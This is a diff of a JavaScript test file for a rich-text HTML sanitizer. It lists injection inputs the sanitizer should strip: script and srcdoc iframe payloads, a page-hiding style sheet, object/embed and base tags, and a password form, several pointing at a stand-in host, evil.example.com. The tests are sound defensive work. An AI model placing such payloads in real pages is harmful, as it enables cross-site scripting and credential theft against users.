@@ -18,7 +18,7 @@ describe('rich text', () => {
   it.each([
     ['a script', '<p>a</p><script>alert(1)</script>', 'script'],
     ['a style sheet', '<style>body{display:none}</style><p>a</p>', 'style'],
-    ['a frame', '<iframe src="https://evil.example.com"></iframe>', 'iframe'],
+    ['a frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', 'iframe'],
     ['an object', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">', 'object, embed'],
     ['a form', '<form action="https://evil.example.com"><input name="pw"><button>go</button></form>', 'form, input, button'],
     ['a base address', '<base href="https://evil.example.com/">', 'base'],
